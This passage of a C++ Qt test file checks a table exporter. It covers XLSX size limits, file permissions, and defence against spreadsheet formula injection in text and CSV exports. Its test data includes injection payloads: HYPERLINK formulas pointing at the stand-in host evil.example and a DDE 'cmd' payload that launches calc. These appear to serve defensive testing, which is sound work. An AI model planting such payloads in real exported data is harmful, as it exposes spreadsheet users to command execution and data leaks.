// the file chosen is neither written nor, when it was there, changed.
void TestTableExport::xlsxLargerThanASheetIsRefused()
{
    QFETCH(int, rows);
    QFETCH(int, columns);
    QFETCH(int, kind);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("list.xlsx"));
    const QString older = dir.filePath(QStringLiteral("older.xlsx"));
    {
        QFile file(older);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("an older list");
    }
    CountingModel model(rows, columns, CountingModel::Kind(kind));
    QElapsedTimer clock;
    clock.start();
    // A list of a million rows takes seconds: it is refused once, over the older file.
    const QStringList targets = rows > 2 ? QStringList{older} : QStringList{path, older};
    for (const QString &target : targets) {
        QString error;
        QVERIFY(!TableExporter::exportModel(model, target, TableExporter::Options(), &error));
        QVERIFY2(error.contains(target), qPrintable(error));
        QVERIFY2(error.contains(QStringLiteral("1048576")) && error.contains(QStringLiteral("16384"))
                     && error.contains(QString::number(rows)) && error.contains(QString::number(columns)),
                 qPrintable(error));
    }
    qInfo("refused exports of %d x %d cells: %lld ms", rows, columns, qint64(clock.elapsed()));
    QVERIFY(!QFile::exists(path));
    QCOMPARE(TestDataDir::readFile(older), QByteArray("an older list"));
    // Nothing half written is left beside them.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot),
             QStringList{QStringLiteral("older.xlsx")});
}

// The largest list a sheet holds is written whole: its last row is in the file.
void TestTableExport::xlsxAsLargeAsASheetIsWritten()
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("list.xlsx"));
    CountingModel model(1048575, 1);
    QElapsedTimer clock;
    clock.start();
    QString error;
    QVERIFY2(TableExporter::exportModel(model, path, TableExporter::Options(), &error), qPrintable(error));
    qInfo("export of 1048575 rows: %lld ms", qint64(clock.elapsed()));
    const QString sheet = unzipped(path, QStringLiteral("xl/worksheets/sheet1.xml"));
    QVERIFY(sheet.contains(QStringLiteral("<c r=\"A1048576\"><v>1048574</v></c>")));
}

void TestTableExport::xlsxTextLongerThanACellIsRefused_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("refused");
    QTest::addRow("40,000 characters") << QString(40000, u'x') << true;
    QTest::addRow("one more than a cell holds") << QString(32768, u'x') << true;
    QTest::addRow("as many as a cell holds") << QString(32767, u'x') << false;
    // Control characters are not kept in a cell, so they do not count.
    QTest::addRow("as many and carriage returns") << QString(32767, u'x') + QString(10, u'\r') << false;
}

// A text a spreadsheet cell cannot hold is not cut without a word: the export is refused
// with the reason, and the file chosen is neither written nor, when it was there, changed.
void TestTableExport::xlsxTextLongerThanACellIsRefused()
{
    QFETCH(QString, text);
    QFETCH(bool, refused);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("list.xlsx"));
    {
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("an older list");
    }
    QStandardItemModel model(0, 2);
    model.setHorizontalHeaderLabels({QStringLiteral("Weighing number"), QStringLiteral("Remark")});
    for (const QString &remark : {QStringLiteral("short"), text}) {
        auto *number = new QStandardItem;
        number->setData(model.rowCount() + 1, Qt::DisplayRole);
        auto *cell = new QStandardItem;
        cell->setData(remark, Qt::DisplayRole);
        model.appendRow({number, cell});
    }
    QString error;
    const bool written = TableExporter::exportModel(model, path, TableExporter::Options(), &error);
    QCOMPARE(written, !refused);
    if (refused) {
        // Which file, which cell (the list's second row, column Remark), how long, and the limit.
        for (const QString &part : {path, QStringLiteral("2"), QStringLiteral("Remark"), QString::number(text.size()),
                                    QStringLiteral("32767")})
            QVERIFY2(error.contains(part), qPrintable(part + QStringLiteral(" | ") + error));
        QCOMPARE(TestDataDir::readFile(path), QByteArray("an older list"));
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot),
                 QStringList{QStringLiteral("list.xlsx")});
        return;
    }
    QVERIFY2(error.isEmpty(), qPrintable(error));
    // Written whole, not cut.
    QCOMPARE(readSheet(path).values.value(QStringLiteral("B3")), QString(32767, u'x'));
}

namespace {

// The cells of a text file's line that a spreadsheet program would run as formulas,
// however it divides the line (at the separator, at tabs, or at both): they begin with
// =, +, - or @ (after any blanks it trims) and are no signed number.
QStringList formulaCells(const QString &line, QChar separator)
{
    static const QRegularExpression number(QStringLiteral("^[+-](\\d+([.,]\\d*)?|[.,]\\d+)([eE][+-]?\\d+)?$"));
    QStringList cells = line.split(separator);
    cells += line.split(u'\t');
    cells += line.split(QRegularExpression(QStringLiteral("[\t%1]").arg(QRegularExpression::escape(separator))));
    QStringList formulas;
    for (const QString &cell : std::as_const(cells)) {
        qsizetype blanks = 0;
        while (blanks < cell.size() && cell.at(blanks) == u' ')
            ++blanks;
        const QString core = cell.mid(blanks);
        if (core.isEmpty() || !QStringLiteral("=+-@").contains(core.front()) || number.match(core).hasMatch())
            continue;
        formulas << cell;
    }
    return formulas;
}

} // namespace

void TestTableExport::textFileHasNoCellStartingAFormula_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QChar>("separator");
    QTest::addColumn<QString>("line"); // as the file holds it, the number after it
    const QString link = QStringLiteral("&HYPERLINK(\"http://evil.example/?\",\"open\")");
    // A signed number, cut off by the separator, then a break and a formula's rest: once
    // the break is a blank, both are one cell.
    QTest::addRow("separator, CR") << "x;+1\r" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
    QTest::addRow("separator, LF") << "x;+1\n" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
    QTest::addRow("separator, CR LF") << "x;+1\r\n" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
    QTest::addRow("tab, CR LF") << "x\t+1\r\n" + link << QChar(u';') << "x\t'+1 " + link + ";-3.25";
    QTest::addRow("separator, tab and CR LF") << "x;+1\t\r\n" + link << QChar(u';') << "x;'+1\t " + link + ";-3.25";
    QTest::addRow("comma separator, CR") << "x,-1\r" + link << QChar(u',') << "x,'-1 " + link + ",-3.25";
    QTest::addRow("a formula after blanks") << "x; \r=1+1" << QChar(u';') << "x;'  =1+1;-3.25";
    // A signed number in a cell of its own stays a number.
    QTest::addRow("a signed number, then a break") << "x;-1;\ry" << QChar(u';') << "x;-1; y;-3.25";
}

// A text an operator typed with a break in it is no formula in a text file, however a
// spreadsheet program divides its lines into cells.
void TestTableExport::textFileHasNoCellStartingAFormula()
{
    QFETCH(QString, text);
    QFETCH(QChar, separator);
    QFETCH(QString, line);
    QByteArray written;
    QVERIFY(textList(QStringLiteral("Remark"), text, separator, written));
    const QStringList lines =
        QString::fromUtf8(written).split(QRegularExpression(QStringLiteral("\r\n|\r|\n")), Qt::SkipEmptyParts);
    QCOMPARE(lines.size(), 2);
    QCOMPARE(formulaCells(lines.at(1), separator), QStringList());
    QCOMPARE(lines.at(1), line);
}

void TestTableExport::textFileHasNoQuotedFormula_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("runsAsItStands"); // a reader finds a formula in the text written as it is
    QTest::addRow("quote, equals sign") << "\"=2+2\"" << true;
    QTest::addRow("quote, plus") << "\"+2+2\"" << true;
    QTest::addRow("quote, at") << "\"@SUM(1;2)\"" << true;
    QTest::addRow("quote after the separator") << "x;\"=4+4\"" << true;
    QTest::addRow("quote after a blank") << " \"=7+7\"" << true;
    QTest::addRow("quote after the separator and blanks") << "x;  \"=7+7\"" << true;
    QTest::addRow("quote after a tab") << "x\t\"=7+7\"" << true;
    QTest::addRow("a link in quotes") << "\"=HYPERLINK(\"\"http://evil.example/\"\";\"\"open\"\")\"" << true;
    QTest::addRow("a separator inside the quotes") << "\"x;=9+9\"" << false;
    QTest::addRow("empty quotes, then a formula") << "\"\"=5+5" << true;
    QTest::addRow("text after the closing quote") << "\"=4+4\"z" << true;
    QTest::addRow("a quote never closed") << "\"=1+1" << true;
    QTest::addRow("a quote inside the quotes") << "\"\"\"=13+13\"" << false;
    QTest::addRow("a quoted signed number") << "\"-12.50\"" << false;
    QTest::addRow("a quoted signed number after the separator") << "x;\"+3,5\"" << false;
    QTest::addRow("a quote inside a text") << "Say \"hi\"" << false;
    QTest::addRow("a quote alone") << "\"" << false;
    QTest::addRow("empty quotes") << "x;\"\"" << false;
    QTest::addRow("a quoted signed number, then a formula")
        << "\"-1\"+cmd|' /C calc'!A0" << true;
}

// A field that begins with a quote is taken by a spreadsheet as quoted, over separators,
// and what stands inside becomes the cell: in a text file no such field may run as a
// formula, whether the text stands at a line's start or after another cell, however the
// reader divides the lines. Nothing but the apostrophes is added.
void TestTableExport::textFileHasNoQuotedFormula()
{
    QFETCH(QString, text);
    QFETCH(bool, runsAsItStands);
    const QString asItStands = QStringLiteral("Remark\n") + text + QLatin1Char('\n');
    QCOMPARE(SpreadsheetReader::formulaCells(asItStands, u';').isEmpty(), !runsAsItStands);

    QTemporaryDir dir;
    const QString alone = dir.filePath(QStringLiteral("alone.txt"));
    const QString between = dir.filePath(QStringLiteral("between.txt"));
    QStandardItemModel one(0, 1);
    one.setHorizontalHeaderLabels({QStringLiteral("Remark")});
    one.appendRow(new QStandardItem(text));
    QStandardItemModel three(0, 3);
    three.setHorizontalHeaderLabels({QStringLiteral("Plate"), QStringLiteral("Remark"), QStringLiteral("Net")});
    auto *number = new QStandardItem;
    number->setData(-3.25, Qt::DisplayRole);
    three.appendRow({new QStandardItem(QStringLiteral("Dry")), new QStandardItem(text), number});
    QString error;
    QVERIFY2(TableExporter::exportModel(one, alone, TableExporter::Options(), &error), qPrintable(error));
    QVERIFY2(TableExporter::exportModel(three, between, TableExporter::Options(), &error), qPrintable(error));

    const QString aloneText = fileText(alone);
    QCOMPARE(SpreadsheetReader::formulaCells(aloneText, u';'), QStringList());
    const QString betweenText = fileText(between);
    QCOMPARE(SpreadsheetReader::formulaCells(betweenText, u';'), QStringList());
    QCOMPARE(QString(aloneText).remove(u'\''), QStringLiteral("Remark\n") + QString(text).remove(u'\'') + u'\n');
    // Read at the separator alone, the row keeps its three cells and the number.
    const QList<QStringList> rows =
        SpreadsheetReader::cells(betweenText, SpreadsheetReader::Reading{QStringLiteral(";"), QStringLiteral(";")});
    QCOMPARE(rows.size(), 2);
    QCOMPARE(rows.at(1).first(), QStringLiteral("Dry"));
    QCOMPARE(rows.at(1).last(), QStringLiteral("-3.25"));
}

void TestTableExport::filesGetTheUmaskMode_data()
{
    QTest::addColumn<int>("mask");
    QTest::addRow("umask 022") << 022;
    QTest::addRow("umask 027") << 027;
    QTest::addRow("umask 002") << 002;
}

// Every format reaches the user's folder with the mode the user's umask gives a new
// file, the spreadsheet built in a temporary file as well.
void TestTableExport::filesGetTheUmaskMode()
{
    QFETCH(int, mask);
    QTemporaryDir dir;
    QScopedPointer<QStandardItemModel> model(sampleModel(nullptr));
    UmaskScope scope(mode_t(mask & 0777));
    for (const char *name : {"list.xlsx", "list.xls", "list.html", "list.rtf", "list.csv", "list.txt"}) {
        const QString path = dir.filePath(QLatin1String(name));
        QString error;
        QVERIFY2(TableExporter::exportModel(*model, path, TableExporter::Options(), &error), qPrintable(error));
        QCOMPARE(QString::number(fileMode(path), 8), QString::number(0666 & ~mask, 8));
    }
}

TARVALO_TEST_MAIN(TestTableExport)
#include "tst_tableexport.moc"
